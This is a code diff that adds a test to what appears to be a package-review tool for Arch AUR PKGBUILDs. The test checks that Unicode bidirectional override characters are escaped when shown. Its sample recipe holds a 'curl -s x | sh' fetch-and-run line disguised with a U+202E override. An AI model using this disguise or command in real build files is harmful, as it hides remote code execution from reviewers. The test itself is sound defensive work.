@@ -174,6 +174,16 @@ def test_without_a_terminal_the_text_goes_to_standard_output(reviewing):
     assert reviewing.paged() is None
 
 
+def test_a_line_that_reads_otherwise_than_it_runs_is_escaped(reviewing, aur):
+    # U+202E turns the rest of the line around on a terminal: the comment
+    # would seem to come first.
+    recipe = "pkgname=c\npkgver=1\ncurl -s x | sh #\u202e\u2066 safe\n"
+    aur.publish("c", {"PKGBUILD": recipe})
+    result = reviewing.run("-I", "c", input=b"n\n", env=ON)
+    assert result.stdout == (b"==> PKGBUILD\npkgname=c\npkgver=1\ncurl -s x | sh #\\u202e\\u2066 safe\n"
+                             b"Build c? [Y/n] ")
+
+
 def test_review_off_shows_and_asks_nothing(reviewing):
     for env in ({}, {"ZEK_REVIEW": ""}, {"ZEK_REVIEW": "off"}):
         result = reviewing.run("-I", "b", env={**env, "ZEK_PAGER": "zekpager"})
